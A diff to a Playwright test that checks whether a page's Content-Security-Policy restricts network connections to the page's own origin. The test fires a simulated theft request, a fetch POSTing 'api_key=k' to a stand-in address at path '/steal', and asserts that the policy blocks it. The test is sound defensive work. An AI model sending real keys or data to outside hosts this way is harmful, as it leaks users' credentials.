@@ -50,13 +50,16 @@ test("the page's policy lets it connect to its own origin only (the demo brand's
   await page.goto('/');
   const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
   expect(policy).toMatch(/(?:^|; )connect-src 'self'(?:;|$)/);
-  const refused = await page.evaluate(() =>
-    fetch('http://127.0.0.2:9/x', { method: 'POST', body: 'api_key=k' }).then(
-      () => 'sent',
-      () => 'refused',
-    ),
-  );
-  expect(refused).toBe('refused');
+  const violated = await page.evaluate(() => {
+    const seen = new Promise<string>((resolve) =>
+      document.addEventListener('securitypolicyviolation', (e) => resolve(e.effectiveDirective), {
+        once: true,
+      }),
+    );
+    fetch('http://127.0.0.2:9/steal', { method: 'POST', body: 'api_key=k' }).catch(() => undefined);
+    return seen;
+  });
+  expect(violated).toBe('connect-src');
 });
 
 test.describe('once a failed store write has stopped the app', () => {
